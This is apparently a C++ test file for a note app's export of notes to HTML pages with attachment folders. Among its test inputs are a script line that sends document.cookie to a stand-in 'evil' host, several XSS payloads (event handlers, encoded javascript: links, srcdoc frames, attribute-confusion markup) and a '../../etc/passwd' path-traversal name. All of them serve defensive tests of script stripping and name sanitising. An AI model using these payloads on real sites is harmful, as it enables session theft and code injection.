/*
 * Tests for exporting notes from a store into a folder as UTF-8 HTML pages with a byte order mark.
 * Each page gets a sibling "<name>_files" folder holding the note's attachments, and attachment
 * links in the page are rewritten to point into that folder. Each test builds notes through
 * StoreFixture, gives a TNoteExportManager its output folder, and queues work with AddTask or
 * AddCategory. It then calls Execute and checks the folder along with WrittenFiles, SkippedNotes
 * and PendingAttachmentCount. Together the tests cover file name cleanup, numbering on name
 * clashes, script removal, locked notes, attachments that arrive by later download, and failures
 * raised as EExportError.
 */
#include "editor/noteexport.h"

#include "core/security.h"
#include "editorfixture.h"
#include "panelfixture.h"
#include "sync/urls.h"

#include <QDir>
#include <QFileInfo>
#include <QRegularExpression>

#include <gtest/gtest.h>
#include <cerrno>
#include <cstring>
#include <optional>

using namespace qx;

namespace {

// Lists files and folders alike, sorted by name and without "." and "..", so a test can compare
// with a fixed list whatever order they were created in.
QStringList entries(const QString& dir)
{
    return QDir(dir).entryList(QDir::AllEntries | QDir::NoDotAndDotDot, QDir::Name);
}

// Every exported page must start with the three UTF-8 BOM bytes. A missing BOM fails the test but
// the text after the first three bytes is still returned, so later checks also report.
QString htmlOf(const QString& file)
{
    const QByteArray bytes = qxtest::readFile(file);
    EXPECT_TRUE(bytes.startsWith("\xEF\xBB\xBF")) << file.toStdString();
    return QString::fromUtf8(bytes.mid(3));
}

// Each test gets a fresh store and an empty temporary output folder.
class NoteExportTest : public ::testing::Test {
protected:
    qxtest::StoreFixture fx;
    qxtest::TempDir out;
};

} // namespace

// Characters not allowed in file names are removed rather than replaced. Spaces and dots at either
// end are trimmed. When nothing is left, including for "." and "..", the given fallback is used.
// In "../../etc/passwd" only the slashes go, so the result is one name with no path in it.
TEST(NoteExportNamesTest, SanitizedNames)
{
    struct Case {
        QString in, out;
    } cases[] = {
        {QStringLiteral("a/b:c?"), QStringLiteral("abc")},
        {QStringLiteral("x\"*<>|\\y"), QStringLiteral("xy")},
        {QStringLiteral("tab\there\nline"), QStringLiteral("tabhereline")},
        {QStringLiteral("/:?*"), QStringLiteral("F")},
        {QStringLiteral("  周报 2026. . "), QStringLiteral("周报 2026")},
        {QStringLiteral(""), QStringLiteral("F")},
        {QStringLiteral("   "), QStringLiteral("F")},
        {QStringLiteral(".."), QStringLiteral("F")},
        {QStringLiteral("."), QStringLiteral("F")},
        {QStringLiteral("../../etc/passwd"), QStringLiteral("....etcpasswd")},
        {QStringLiteral("photo.PNG"), QStringLiteral("photo.PNG")},
    };
    // Every case passes "F" as the fallback, so an empty result shows up as "F".
    for (const Case& c : cases)
        EXPECT_EQ(TNoteExportManager::SanitizeFileName(c.in, QStringLiteral("F")), c.out) << c.in.toStdString();

    // Long names fit every file system with room for a number and "_files";
    // the extension is kept.
    const QString cut = TNoteExportManager::SanitizeFileName(QString(300, QChar(0x4E2D)) + QStringLiteral(".png"));
    // 300 copies of a three-byte UTF-8 character make 900 bytes before ".png"; the cut name must
    // come to at most 200 bytes and still end in the extension.
    EXPECT_LE(cut.toUtf8().size(), 200);
    EXPECT_TRUE(cut.endsWith(QStringLiteral(".png")));

    // A null note yields the default untitled name plus ".html".
    TNotePtr none;
    EXPECT_EQ(TNoteExportManager::GenerateNoteFileName(none), QStringLiteral("无标题.html"));
}

TEST_F(NoteExportTest, NoteWithPictureAndAttachmentGetsItsFilesAndLinks)
{
    // Setting this prefix makes links under it count as files served for attachments, so the link
    // to "served" becomes a local copy while other hosts stay as they are. The prefix is global,
    // so the test resets it at the end.
    SetFileServiceUrlPrefix(QStringLiteral("https://files.example.org"));
    const TNotePtr note = fx.newNote(QStringLiteral("a/b:c?"), QString());
    const TAttachmentPtr photo = fx.addAttachment(note, QStringLiteral("photo.png"), QByteArray("PNGDATA"));
    const TAttachmentPtr doc = fx.addAttachment(note, QStringLiteral("报告 #1.pdf"), QByteArray("PDFDATA"));
    const TAttachmentPtr served = fx.addAttachment(note, QStringLiteral("served.jpg"), QByteArray("JPG"));
    // The stored URL has a raw "&", while the page writes it as "&amp;", so the export has to
    // match the two after entity decoding.
    served->SetUrl(QStringLiteral("https://files.example.org/f/9?a=1&b=2"));
    // The uppercase scheme must match as well. "gone.png" names no attachment, so its src is
    // emptied. The percent-encoded href decodes to the attachment "报告 #1.pdf", and the rewritten
    // link keeps the encoded form while the file on disk gets the decoded name.
    note->Access().SaveContent(
        QStringLiteral("<p>x</p><img src=\"QUEXA://attachment/photo.png\"><img src=\"quexa://attachment/gone.png\">"
                       "<a href='quexa://attachment/%E6%8A%A5%E5%91%8A%20%231.pdf'>doc</a>"
                       "<img src=\"https://files.example.org/f/9?a=1&amp;b=2\">"
                       "<img src=\"https://elsewhere.example.com/p.png\"><a href=\"https://example.com/\">w</a>"),
        false);
    note->SetName(QStringLiteral("a/b:c?"));
    fx.store->SaveChanges();

    TNoteExportManager manager(*fx.store);
    manager.SetOutputDir(out.path());
    // "a/b:c?" becomes "abc.html", and the folder becomes "abc_files".
    manager.AddTask(note->GetID(), TNoteExportManager::GenerateNoteFileName(note));
    // An ID that matches no note writes nothing and adds nothing to WrittenFiles.
    manager.AddTask(987654, QStringLiteral("missing.html")); // a note that is gone is skipped
    manager.Execute();

    EXPECT_EQ(entries(out.path()), (QStringList{QStringLiteral("abc.html"), QStringLiteral("abc_files")}));
    // WrittenFiles holds full paths of pages only, not of attachment copies.
    EXPECT_EQ(manager.WrittenFiles(), QStringList{out.file(QStringLiteral("abc.html"))});
    EXPECT_EQ(htmlOf(out.file(QStringLiteral("abc.html"))),
              QStringLiteral("<p>x</p><img src=\"abc_files/photo.png\"><img src=\"\">"
                             "<a href='abc_files/%E6%8A%A5%E5%91%8A%20%231.pdf'>doc</a>"
                             "<img src=\"abc_files/served.jpg\">"
                             "<img src=\"https://elsewhere.example.com/p.png\"><a href=\"https://example.com/\">w</a>"));
    const QString files = out.file(QStringLiteral("abc_files/"));
    EXPECT_EQ(qxtest::readFile(files + QStringLiteral("photo.png")), QByteArray("PNGDATA"));
    EXPECT_EQ(qxtest::readFile(files + QStringLiteral("报告 #1.pdf")), QByteArray("PDFDATA"));
    EXPECT_EQ(qxtest::readFile(files + QStringLiteral("served.jpg")), QByteArray("JPG"));
    // Every attachment here had local data, so nothing waits for a download.
    EXPECT_EQ(manager.PendingAttachmentCount(), 0);
    ResetServiceUrls();
}

// With the local-URL flag cleared, the page is copied verbatim, even the link to an attachment
// that does not exist. The "_files" folder is still made, and left empty.
TEST_F(NoteExportTest, PlainNoteIsWrittenUnchangedWithAnEmptyFolder)
{
    const QString html = QStringLiteral("<p>中文 <img src=\"quexa://attachment/none.png\"></p>");
    const TNotePtr note = fx.newNote(QStringLiteral("plain"), html);
    note->SetHasLocalUrl(false); // no local addresses and no attachments: nothing to rewrite
    TNoteExportManager manager(*fx.store);
    manager.SetOutputDir(out.path());
    manager.AddTask(note->GetID(), QStringLiteral("plain.html"));
    manager.Execute();
    EXPECT_EQ(htmlOf(out.file(QStringLiteral("plain.html"))), html);
    EXPECT_TRUE(QFileInfo(out.file(QStringLiteral("plain_files"))).isDir());
    EXPECT_TRUE(entries(out.file(QStringLiteral("plain_files"))).isEmpty());
}

// A page written for a browser that runs scripts: nothing of a synced note
// may run there, and its content otherwise stays.
TEST_F(NoteExportTest, AHostileNotesPageCarriesNoScript)
{
    // Each piece tries a different way to run code: a script element, event handler attributes,
    // javascript: links (plain, uppercase, entity-encoded or with leading space), an srcdoc frame,
    // and a comment that hides an img in an attribute. The checks below look for each of these.
    const TNotePtr note = fx.newNote(
        QStringLiteral("hostile"),
        QStringLiteral("<p id=\"t\">正文</p><script>fetch('http://evil/'+document.cookie)</script>"
                       "<img src=\"x\" onerror=\"alert(1)\"><a href=\"javascript:alert(2)\">link</a>"
                       "<a href=\" &#106;avascript&colon;alert(3)\">link2</a><body onload=alert(4)>"
                       "<svg><a xlink:href=\"JAVASCRIPT:alert(5)\"><text>s</text></a></svg>"
                       "<iframe srcdoc=\"&lt;script&gt;alert(6)&lt;/script&gt;\"></iframe>"
                       "<!-- <a title=\" --><img src=x onerror=alert(7)>\">"
                       "<a href=\"https://example.org/\">web</a>"));
    TNoteExportManager manager(*fx.store);
    manager.SetOutputDir(out.path());
    manager.AddTask(note->GetID(), QStringLiteral("hostile.html"));
    manager.Execute();
    const QString html = htmlOf(out.file(QStringLiteral("hostile.html")));
    EXPECT_FALSE(html.contains(QLatin1String("<script"), Qt::CaseInsensitive)) << html.toStdString();
    EXPECT_FALSE(html.contains(QLatin1String("javascript"), Qt::CaseInsensitive)) << html.toStdString();
    EXPECT_FALSE(html.contains(QLatin1String("&#106;"))) << html.toStdString();
    EXPECT_FALSE(html.contains(QLatin1String("srcdoc"), Qt::CaseInsensitive)) << html.toStdString();
    // Matches any whitespace-led "on..." attribute followed by "=", which covers every event
    // handler name.
    EXPECT_FALSE(html.contains(QRegularExpression(QStringLiteral("\\son[a-z]+\\s*="), QRegularExpression::CaseInsensitiveOption)))
        << html.toStdString();
    // Harmless markup before the hostile parts must stay exactly as it was, and so must the
    // ordinary web link.
    EXPECT_TRUE(html.startsWith(QStringLiteral("<p id=\"t\">正文</p>"))) << html.toStdString();
    EXPECT_TRUE(html.contains(QStringLiteral("<a href=\"https://example.org/\">web</a>"))) << html.toStdString();
}

// Notes that hide markup inside attribute values, each with an attachment so
// that its links are rewritten: a browser reads the page written as the note
// reads, with nothing in it that runs, and shows the note's text.
TEST_F(NoteExportTest, AttributeConfusionExportsNothingThatRuns)
{
    // Each case opens an attribute whose value looks like an attachment link, so a rewriter that
    // scans text rather than real attributes would cut the value and release the markup hidden
    // inside it.
    const char* const cases[] = {
        R"(<p title="src='quexa://attachment/zz" class='"><script>alert(1)</script><p x=" '>正文</p>)",
        R"(<p title="src='quexa://attachment/zz" class='"><img src=x onerror=alert(2)><p x=" '>正文</p>)",
        R"(<p title="src='quexa://attachment/zz" class='"><a href=javascript:alert(3)>a</a><p x=" '>正文</p>)",
        R"x(<p title="href='quexa://attachment/zz" class='"><a href="vbscript:msgbox(4)">v</a><p x=" '>正文</p>)x",
        R"(<p>src="quexa://attachment/zz</p><p><img alt="><img src=x onerror=alert(5)>" src="y.png">正文</p>)",
        R"(<p title="src='quexa://attachment/photo.png" class='"><svg onload=alert(6)><p x=" '>正文</p>)",
        R"(<a href='quexa://attachment/zz' title="'><script>alert(7)</script>">正文</a>)",
    };
    // A real browser page parses each exported file. It is loaded once with a blank document, and
    // the test waits for loadFinished before the loop uses it.
    QWebEnginePage page;
    bool loaded = false;
    QObject::connect(&page, &QWebEnginePage::loadFinished, [&] { loaded = true; });
    page.setHtml(QStringLiteral("<!doctype html><title>p</title>"));
    ASSERT_TRUE(qxtest::waitFor([&] { return loaded; }));
    int i = 0;
    for (const char* c : cases) {
        SCOPED_TRACE(c);
        // Names n1, n2 and so on, so that each case writes its own page in the shared output
        // folder.
        const QString name = QStringLiteral("n%1").arg(++i);
        const TNotePtr note = fx.newNote(name, QString());
        fx.addAttachment(note, QStringLiteral("photo.png"), QByteArray("PNG"));
        // Every case ends with a real photo link, so link rewriting runs on each of them.
        note->Access().SaveContent(QString::fromUtf8(c) + QStringLiteral("<img src=\"quexa://attachment/photo.png\">"), false);
        TNoteExportManager manager(*fx.store);
        manager.SetOutputDir(out.path());
        manager.AddTask(note->GetID(), name + QStringLiteral(".html"));
        manager.Execute();
        const QString html = htmlOf(out.file(name + QStringLiteral(".html")));
        // The page must parse with an empty "active" part, must still show the note's text, and
        // must have the real photo link rewritten.
        const qxtest::ParsedMarkup parsed = qxtest::parseBack(page, html);
        EXPECT_EQ(parsed.active.toStdString(), "") << html.toStdString();
        EXPECT_TRUE(parsed.text.contains(QStringLiteral("正文"))) << html.toStdString();
        EXPECT_TRUE(html.contains(QStringLiteral("src=\"%1_files/photo.png\"").arg(name))) << html.toStdString();
    }
}

TEST_F(NoteExportTest, NameCollisionsGetNumbersAndNothingIsReplaced)
{
    // What is in the folder already, and which name each export then takes.
    qxtest::writeFile(out.file(QStringLiteral("Report.html")), QByteArray("mine"));
    // "Plan_files" exists without "Plan.html", so Plan still takes number 2. A page and its folder
    // are numbered as a pair.
    QDir().mkpath(out.file(QStringLiteral("Plan_files")));
    qxtest::writeFile(out.file(QStringLiteral("Plan_files/keep.txt")), QByteArray("keep"));
    // Listed in task order. The second Report sees the first export's "Report (2)", "a?b<c" cleans
    // to "abc" already taken in this run, and "?/:", empty and blank titles all fall back to the
    // default name, numbered 2 and 3 after the first.
    struct Case {
        QString title, file;
    } cases[] = {
        {QStringLiteral("Report"), QStringLiteral("Report (2).html")},
        {QStringLiteral("Report"), QStringLiteral("Report (3).html")},
        {QStringLiteral("Plan"), QStringLiteral("Plan (2).html")},
        {QStringLiteral("a/b:c?"), QStringLiteral("abc.html")},
        {QStringLiteral("a?b<c"), QStringLiteral("abc (2).html")},
        {QStringLiteral("?/:"), QStringLiteral("无标题.html")},
        {QString(), QStringLiteral("无标题 (2).html")},
        {QStringLiteral("   "), QStringLiteral("无标题 (3).html")},
    };
    TNoteExportManager manager(*fx.store);
    // A trailing slash on the folder must give the same paths as without one.
    manager.SetOutputDir(out.path() + QLatin1Char('/'));
    QStringList expected;
    for (const Case& c : cases) {
        const TNotePtr note = fx.newNote(c.title, QStringLiteral("<p>%1</p>").arg(c.file));
        note->SetName(c.title);
        // GenerateNoteFileName only cleans the title, so clashing names are queued unchanged and
        // the numbers are chosen during Execute.
        manager.AddTask(note->GetID(), TNoteExportManager::GenerateNoteFileName(note));
        expected << out.file(c.file);
    }
    manager.Execute();
    EXPECT_EQ(manager.WrittenFiles(), expected);
    for (const Case& c : cases) {
        EXPECT_EQ(htmlOf(out.file(c.file)), QStringLiteral("<p>%1</p>").arg(c.file));
        // chopped(5) removes ".html", so for example "Report (2).html" must have "Report
        // (2)_files".
        EXPECT_TRUE(QFileInfo(out.file(c.file.chopped(5) + QStringLiteral("_files"))).isDir()) << c.file.toStdString();
    }
    // Files already in the folder are never overwritten or added to.
    EXPECT_EQ(qxtest::readFile(out.file(QStringLiteral("Report.html"))), QByteArray("mine"));
    EXPECT_EQ(entries(out.file(QStringLiteral("Plan_files"))), QStringList{QStringLiteral("keep.txt")});

    // Two attachments of one note with the same name keep both copies.
    const TNotePtr twins = fx.newNote(QStringLiteral("twins"), QString());
    const TAttachmentPtr first = fx.addAttachment(twins, QStringLiteral("a.txt"), QByteArray("1"));
    const TAttachmentPtr second = fx.addAttachment(twins, QStringLiteral("a.txt"), QByteArray("2"));
    twins->Access().SaveContent(QStringLiteral("<a href=\"quexa://attachment/a.txt\">a</a>"), false);
    TNoteExportManager again(*fx.store);
    again.SetOutputDir(out.path());
    again.AddTask(twins->GetID(), QStringLiteral("twins.html"));
    again.Execute();
    EXPECT_EQ(entries(out.file(QStringLiteral("twins_files"))), (QStringList{QStringLiteral("a (2).txt"), QStringLiteral("a.txt")}));
    EXPECT_EQ(qxtest::readFile(out.file(QStringLiteral("twins_files/a.txt"))), QByteArray("1"));
    EXPECT_EQ(qxtest::readFile(out.file(QStringLiteral("twins_files/a (2).txt"))), QByteArray("2"));
}

// A category's notes and those of its subcategory are written flat into one folder. The deleted
// note is left out, and the nested output folder that did not exist is created.
TEST_F(NoteExportTest, CategoryWithSubcategoryIntoAFolder)
{
    const TCategoryPtr work = fx.newCategory(QStringLiteral("工作"), fx.store->PrivateCategories());
    const TCategoryPtr sub = fx.newCategory(QStringLiteral("周报"), work);
    fx.newNote(QStringLiteral("one"), QStringLiteral("<p>1</p>"), work);
    fx.newNote(QStringLiteral("two"), QStringLiteral("<p>2</p>"), sub);
    const TNotePtr trashed = fx.newNote(QStringLiteral("gone"), QStringLiteral("<p>3</p>"), work);
    trashed->Access().Delete();
    fx.store->SaveChanges();

    TNoteExportManager manager(*fx.store);
    manager.SetOutputDir(out.file(QStringLiteral("new/folder")));
    manager.AddCategory(work);
    manager.Execute();
    EXPECT_EQ(entries(out.file(QStringLiteral("new/folder"))),
              (QStringList{QStringLiteral("one.html"), QStringLiteral("one_files"), QStringLiteral("two.html"),
                           QStringLiteral("two_files")}));
}

TEST_F(NoteExportTest, ServerAttachmentIsWrittenWhenItsDownloadEnds)
{
    const TNotePtr note = fx.newNote(QStringLiteral("remote"), QStringLiteral("<img src=\"quexa://attachment/r.png\">"));
    // Created with only a name and a remote ID and no data, so at export time its file is not
    // there yet.
    const TAttachmentPtr remote = fx.store->_CreateAttachment();
    remote->SetName(QStringLiteral("r.png"));
    remote->SetRemoteID(QStringLiteral("A-1"));
    note->Access().AddAttachment(remote);
    fx.store->SaveChanges();

    TNoteExportManager manager(*fx.store);
    manager.SetOutputDir(out.path());
    manager.AddTask(note->GetID(), QStringLiteral("remote.html"));
    manager.Execute();
    // The page is written at once with the link already pointing into the folder, while the file
    // itself waits.
    EXPECT_EQ(htmlOf(out.file(QStringLiteral("remote.html"))), QStringLiteral("<img src=\"remote_files/r.png\">"));
    EXPECT_EQ(manager.PendingAttachmentCount(), 1);
    EXPECT_FALSE(QFileInfo::exists(out.file(QStringLiteral("remote_files/r.png"))));

    // The download ends the way sync reports it.
    const QString data = fx.dir.file(QStringLiteral("dl.png"));
    qxtest::writeFile(data, QByteArray("DOWNLOADED"));
    // The data and the ready flag must be in place before the progress event, because that
    // completion event is what has the manager copy the file.
    fx.store->CopyAttachmentLocalSource(remote, data);
    remote->SetIsDataReady(true);
    TAttachmentProgressEventArgs args;
    args.AttachmentID = remote->GetID();
    args.NoteID = note->GetID();
    args.Status = attachCompleted;
    fx.store->OnAttachmentProgress().Invoke(fx.store.get(), args);
    EXPECT_EQ(manager.PendingAttachmentCount(), 0);
    EXPECT_EQ(qxtest::readFile(out.file(QStringLiteral("remote_files/r.png"))), QByteArray("DOWNLOADED"));
}

// The output folder path is an existing file, so it cannot be created and Execute throws.
TEST_F(NoteExportTest, AnOutputFolderThatCannotBeCreatedRaisesAndTaskNamesStayInside)
{
    const TNotePtr a = fx.newNote(QStringLiteral("a"), QStringLiteral("<p>a</p>"));
    const TNotePtr b = fx.newNote(QStringLiteral("b"), QStringLiteral("<p>b</p>"));
    // The output folder is a file: nothing can be created in it.
    qxtest::writeFile(out.file(QStringLiteral("blocked")), QByteArray("x"));
    TNoteExportManager manager(*fx.store);
    manager.SetOutputDir(out.file(QStringLiteral("blocked")));
    manager.AddTask(a->GetID(), QStringLiteral("a.html"));
    EXPECT_THROW(manager.Execute(), EExportError);

    // A task's file name never leaves the output folder.
    TNoteExportManager second(*fx.store);
    second.SetOutputDir(out.path());
    second.AddTask(a->GetID(), QStringLiteral("a.html"));
    // The slash is removed, so the page lands beside "a.html" and never under the file "blocked".
    second.AddTask(b->GetID(), QStringLiteral("blocked/b.html")); // reduced to one name: "blockedb"
    second.Execute();
    EXPECT_TRUE(QFileInfo::exists(out.file(QStringLiteral("a.html"))));
    EXPECT_TRUE(QFileInfo::exists(out.file(QStringLiteral("blockedb.html"))));
}

// A note locked with its own password holds cipher text: it is exported as
// its HTML once its password was given, and otherwise left out and named,
// never written as the cipher text. The note stays locked either way.
TEST_F(NoteExportTest, LockedNotesAreReadWithTheirPasswordOrSkipped)
{
    const QString userID = fx.user->GetUserID();
    const TNotePtr opened = fx.newNote(QStringLiteral("opened"), QString());
    fx.addAttachment(opened, QStringLiteral("p#1.png"), QByteArray("PNG"));
    const QString openedHtml = QStringLiteral("<p>秘密 one</p><img src=\"quexa://attachment/p%231.png\">");
    opened->Access().SaveContent(openedHtml, false);
    const TNotePtr declined = fx.newNote(QStringLiteral("declined"), QStringLiteral("<p>two</p>"));
    const TNotePtr plain = fx.newNote(QStringLiteral("plain"), QStringLiteral("<p>three</p>"));
    // Both notes are locked with "pw". The cipher text is kept so that the end of the test can
    // show the export changed nothing.
    for (const TNotePtr& n : {opened, declined})
        n->Access().EncryptContent(userID, QStringLiteral("pw"));
    fx.store->SaveChanges();
    const QString openedCipher = opened->GetContent();

    // With a reader set, the reader is asked about both locked notes in task order and never about
    // "plain". It gives HTML for "opened" and nothing for "declined", which is skipped. Without a
    // reader, both locked notes are skipped by name.
    struct Case {
        bool withReader;
        QStringList written, skipped;
    } cases[] = {
        {true, {QStringLiteral("opened.html"), QStringLiteral("plain.html")}, {QStringLiteral("declined")}},
        {false, {QStringLiteral("plain.html")}, {QStringLiteral("opened"), QStringLiteral("declined")}},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.withReader);
        // A new folder for each case, so the second run does not see the first run's files and
        // number its names.
        qxtest::TempDir folder;
        TNoteExportManager manager(*fx.store);
        manager.SetOutputDir(folder.path());
        QStringList asked;
        if (c.withReader)
            manager.SetLockedNoteReader([&](const TNotePtr& note) -> std::optional<QString> {
                asked << note->GetName();
                if (note != opened)
                    return std::nullopt;
                // The decrypted HTML is rewritten like any other note: the link "p%231.png" points
                // into the folder and the file is saved as "p#1.png".
                return DecryptNoteContent(note->GetContent(), userID, QStringLiteral("pw"));
            });
        for (const TNotePtr& n : {opened, declined, plain})
            manager.AddTask(n->GetID(), TNoteExportManager::GenerateNoteFileName(n));
        manager.Execute();

        QStringList expected;
        for (const QString& f : c.written)
            expected << folder.file(f);
        EXPECT_EQ(manager.WrittenFiles(), expected);
        EXPECT_EQ(manager.SkippedNotes(), c.skipped);
        EXPECT_EQ(asked, c.withReader ? (QStringList{QStringLiteral("opened"), QStringLiteral("declined")}) : QStringList());
        // A skipped note gets neither its page nor its folder.
        for (const QString& name : {QStringLiteral("declined.html"), QStringLiteral("declined_files")})
            EXPECT_FALSE(QFileInfo::exists(folder.file(name))) << name.toStdString();
        EXPECT_EQ(htmlOf(folder.file(QStringLiteral("plain.html"))), QStringLiteral("<p>three</p>"));
        if (c.withReader) {
            EXPECT_EQ(htmlOf(folder.file(QStringLiteral("opened.html"))),
                      QStringLiteral("<p>秘密 one</p><img src=\"opened_files/p%231.png\">"));
            EXPECT_EQ(qxtest::readFile(folder.file(QStringLiteral("opened_files/p#1.png"))), QByteArray("PNG"));
        }
    }
    EXPECT_TRUE(opened->GetIsEncrypted());
    EXPECT_EQ(opened->GetContent(), openedCipher);
    // Names are quoted and joined, an empty name is shown as the default title, and an empty list
    // gives an empty message.
    EXPECT_EQ(TNoteExportManager::SkippedNotesMessage({QStringLiteral("a"), QString()}),
              QStringLiteral("加密笔记“a”、“无标题”未导出。"));
    EXPECT_EQ(TNoteExportManager::SkippedNotesMessage({}), QString());
}

// A sync can upload a picture and still leave the note's link to it local
// (another picture of the note not uploaded yet, or the note edited during
// the pass): the exported page shows the picture all the same.
TEST_F(NoteExportTest, APictureUploadedWhileItsLinkStayedLocalStillShows)
{
    // "照片 1.png" is linked both by its local address and by its uploaded URL, while "waiting.png"
    // has no URL. All three links must end up pointing at local copies, and both links to the
    // uploaded picture at one file.
    SetFileServiceUrlPrefix(QStringLiteral("https://files.example.org"));
    const TNotePtr note = fx.newNote(QStringLiteral("mixed"), QString());
    const TAttachmentPtr uploaded = fx.addAttachment(note, QStringLiteral("照片 1.png"), QByteArray("UP"));
    uploaded->SetUrl(QStringLiteral("https://files.example.org/f/1"));
    fx.addAttachment(note, QStringLiteral("waiting.png"), QByteArray("WAIT"));
    note->Access().SaveContent(QStringLiteral("<img src=\"quexa://attachment/%E7%85%A7%E7%89%87%201.png\">"
                                              "<img src=\"quexa://attachment/waiting.png\">"
                                              "<img src=\"https://files.example.org/f/1\">"),
                               false);
    fx.store->SaveChanges();

    TNoteExportManager manager(*fx.store);
    manager.SetOutputDir(out.path());
    manager.AddTask(note->GetID(), QStringLiteral("mixed.html"));
    manager.Execute();
    EXPECT_EQ(htmlOf(out.file(QStringLiteral("mixed.html"))),
              QStringLiteral("<img src=\"mixed_files/%E7%85%A7%E7%89%87%201.png\">"
                             "<img src=\"mixed_files/waiting.png\">"
                             "<img src=\"mixed_files/%E7%85%A7%E7%89%87%201.png\">"));
    ResetServiceUrls();
}

// A page the disk refuses leaves nothing behind: no empty or cut HTML file
// and no folder for it, only the notes written before it and the error.
TEST_F(NoteExportTest, APageTheDiskRefusesLeavesNothingHalfWritten)
{
    const TNotePtr small = fx.newNote(QStringLiteral("small"), QStringLiteral("<p>s</p>"));
    // 3000 "x" plus tags come to more than the 1024-byte limit below, while the small page fits.
    const TNotePtr large = fx.newNote(QStringLiteral("large"), QStringLiteral("<p>%1</p>").arg(QString(3000, QLatin1Char('x'))));
    fx.store->SaveChanges();
    TNoteExportManager manager(*fx.store);
    manager.SetOutputDir(out.path());
    manager.AddTask(small->GetID(), QStringLiteral("small.html"));
    manager.AddTask(large->GetID(), QStringLiteral("large.html"));
    {
        // The limit holds only inside this block and is lifted before the checks read files. If it
        // cannot be set, ok() is false and the test stops.
        qxtest::FileSizeLimit limit(1024);
        ASSERT_TRUE(limit.ok());
        EXPECT_THROW(manager.Execute(), EExportError);
    }
    // Only the page written before the failure remains: the large page has no file and no folder.
    EXPECT_EQ(entries(out.path()), (QStringList{QStringLiteral("small.html"), QStringLiteral("small_files")}));
    EXPECT_EQ(htmlOf(out.file(QStringLiteral("small.html"))), QStringLiteral("<p>s</p>"));
    EXPECT_EQ(manager.WrittenFiles(), QStringList{out.file(QStringLiteral("small.html"))});
}

// A failed export tells the user, in the client's words, which folder or
// file it could not make or write and the system's reason. A file the disk
// cut short does not stay.
TEST_F(NoteExportTest, FailuresNameTheFileAndTheSystemsReason)
{
    const TNotePtr page = fx.newNote(QStringLiteral("large"), QStringLiteral("<p>%1</p>").arg(QString(3000, QLatin1Char('x'))));
    const TNotePtr pictured = fx.newNote(QStringLiteral("pictured"), QStringLiteral("<p>p</p>"));
    fx.addAttachment(pictured, QStringLiteral("big.png"), QByteArray(3000, 'P'));
    fx.store->SaveChanges();
    qxtest::writeFile(out.file(QStringLiteral("blocked")), QByteArray("x"));
    // The system text for EFBIG, the error a write past the size limit gives, in the local
    // encoding.
    const QString tooLarge = QString::fromLocal8Bit(std::strerror(EFBIG));
    const struct {
        QString folder;
        TNotePtr note;
        bool limited; // the disk takes no file beyond 1 KiB
        QString failed, reason; // the folder or file named; the reason when known here
    } cases[] = {
        {QStringLiteral("blocked"), page, false, QStringLiteral("无法创建文件夹“%1”：").arg(out.file(QStringLiteral("blocked"))), {}},
        {QStringLiteral("blocked/inner"), page, false,
         QStringLiteral("无法创建文件夹“%1”：").arg(out.file(QStringLiteral("blocked/inner"))), {}},
        {QStringLiteral("pages"), page, true, QStringLiteral("无法写入文件“%1”：").arg(out.file(QStringLiteral("pages/large.html"))),
         tooLarge},
        {QStringLiteral("pictures"), pictured, true,
         QStringLiteral("无法写入文件“%1”：").arg(out.file(QStringLiteral("pictures/pictured_files/big.png"))), tooLarge},
    };
    // Folder cases fail when the folder is made; "pages" fails writing the 3000-character page;
    // "pictures" writes its small page and fails on the 3000-byte attachment.
    for (const auto& c : cases) {
        SCOPED_TRACE(c.folder.toStdString());
        TNoteExportManager manager(*fx.store);
        manager.SetOutputDir(out.file(c.folder));
        manager.AddTask(c.note->GetID(), TNoteExportManager::GenerateNoteFileName(c.note));
        QString message;
        {
            // The limit is set only for the limited cases and is lifted when the block ends,
            // before the message is checked.
            std::optional<qxtest::FileSizeLimit> limit;
            if (c.limited) {
                limit.emplace(1024);
                ASSERT_TRUE(limit->ok());
            }
            try {
                manager.Execute();
            } catch (const EExportError& e) {
                message = e.message();
            }
        }
        // For the folder cases the system's reason is not fixed here, so only the named folder is
        // checked, and that some reason follows it.
        if (c.reason.isEmpty()) {
            EXPECT_TRUE(message.startsWith(c.failed)) << message.toStdString();
            EXPECT_GT(message.size(), c.failed.size()) << "no reason given";
        } else {
            // When the reason is known, the message must be exactly the named file followed by the
            // system text.
            EXPECT_EQ(message.toStdString(), (c.failed + c.reason).toStdString());
        }
    }
    // Files the limit cut short are removed rather than left truncated.
    EXPECT_FALSE(QFileInfo::exists(out.file(QStringLiteral("pages/large.html"))));
    EXPECT_FALSE(QFileInfo::exists(out.file(QStringLiteral("pictures/pictured_files/big.png"))));
}
